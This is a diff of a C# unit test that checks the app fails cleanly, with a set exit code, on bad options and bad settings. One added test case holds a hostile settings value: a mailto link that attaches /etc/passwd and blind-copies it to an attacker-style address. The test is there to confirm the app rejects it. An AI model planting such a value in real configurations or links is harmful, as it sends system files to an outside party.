@@ -21,16 +21,17 @@ public sealed class ProgramTests : IDisposable
     }
 
     [Theory]
-    [InlineData("--bogus", null, "--help")]
-    [InlineData("--open=nothing", null, "no entry")]
-    [InlineData("--offline", "{ broken", "settings.json")]
-    [InlineData("--offline", null, "display")]
-    public void A_start_that_cannot_work_ends_with_one_clear_line(string option, string? settings, string expected)
+    [InlineData("--bogus", null, "--help", 2)]
+    [InlineData("--open=nothing", null, "no entry", 2)]
+    [InlineData("--offline", "{ broken", "settings.json", 2)]
+    [InlineData("--offline", """{"storePage": "mailto:a@b.cc?attach=/etc/passwd&bcc=evil@x.yy"}""", "storePage", 2)]
+    [InlineData("--offline", null, "display", 1)]
+    public void A_start_that_cannot_work_ends_with_one_clear_line(string option, string? settings, string expected, int code)
     {
         if (expected == "display" && !OperatingSystem.IsLinux()) return;
         if (settings is not null) File.WriteAllText(Path.Combine(data.FullName, "settings.json"), settings);
         var (exit, _, complaint) = Run("App", ["--data", data.FullName, option]);
-        Assert.InRange(exit, 1, 2);
+        Assert.Equal(code, exit);
         Assert.Contains(expected, Assert.Single(complaint.Trim().Split('\n')));
     }
 
